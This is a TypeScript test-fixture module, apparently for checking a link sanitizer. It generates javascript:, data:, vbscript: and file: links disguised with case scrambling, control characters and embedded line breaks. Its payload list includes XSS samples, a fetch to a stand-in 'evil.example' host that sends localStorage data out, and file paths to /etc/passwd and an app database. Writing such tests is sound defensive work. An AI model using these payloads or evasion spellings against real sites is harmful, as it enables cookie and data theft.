/**
 * Generated links that must never be opened: the schemes that run code or
 * read local files, spelled the ways a browser still reads as that scheme
 * (any letter case, leading spaces and control characters, tabs and line
 * breaks inside the scheme).
 */
import { chance, intBetween, pick, type Draw } from './draws';

export const UNSAFE_SCHEMES = ['javascript', 'data', 'vbscript', 'file'] as const;

const PAYLOADS: Record<(typeof UNSAFE_SCHEMES)[number], string[]> = {
  javascript: ['alert(1)', 'alert(document.cookie)', '//%0Aalert(1)', 'void(0)', "fetch('https://evil.example/'+localStorage.getItem('@AnimeList'))"],
  data: ['text/html,<script>alert(1)</script>', 'text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', ',hello', 'image/svg+xml,<svg onload=alert(1)>'],
  vbscript: ['msgbox("x")', 'Execute("x")'],
  file: ['///etc/passwd', '///data/data/com.orvi.app/databases/RKStorage', '//localhost/c$/', ':///sdcard/'],
};

const INSIDE = ['\t', '\n', '\r'];

function leading(draw: Draw): string {
  let text = '';
  for (let count = intBetween(draw, 0, 4); count > 0; count -= 1) {
    text += pick(draw, [' ', ' ', '\t', '\n', '\r', '\u0000', '\u0001', '\u001f', '\f', '\v', '\u0020']);
  }
  return text;
}

function scrambleCase(draw: Draw, word: string): string {
  return [...word].map((letter) => (chance(draw, 0.5) ? letter.toUpperCase() : letter)).join('');
}

/** Tabs and line breaks anywhere inside the scheme, the colon included. */
function breakUp(draw: Draw, scheme: string): string {
  let text = '';
  for (const letter of scheme) {
    text += letter;
    if (chance(draw, 0.25)) text += pick(draw, INSIDE);
  }
  return text;
}

export function unsafeLink(draw: Draw, scheme: (typeof UNSAFE_SCHEMES)[number]): string {
  let word: string = scheme;
  if (chance(draw, 0.7)) word = scrambleCase(draw, word);
  if (chance(draw, 0.5)) word = breakUp(draw, `${word}:`).replace(/:$/, '') + (chance(draw, 0.3) ? `${pick(draw, INSIDE)}:` : ':');
  else word += ':';
  return `${chance(draw, 0.6) ? leading(draw) : ''}${word}${pick(draw, PAYLOADS[scheme])}`;
}

/** Each unsafe scheme spelled plainly. */
export const PLAIN_UNSAFE_LINKS: readonly string[] = UNSAFE_SCHEMES.map((scheme) => `${scheme}:${PAYLOADS[scheme][0]}`);

/** `perScheme` generated links for each unsafe scheme, plus the plain spellings. */
export function unsafeLinks(draw: Draw, perScheme: number): string[] {
  const links = [...PLAIN_UNSAFE_LINKS];
  for (const scheme of UNSAFE_SCHEMES) {
    for (let index = 0; index < perScheme; index += 1) links.push(unsafeLink(draw, scheme));
  }
  return links;
}
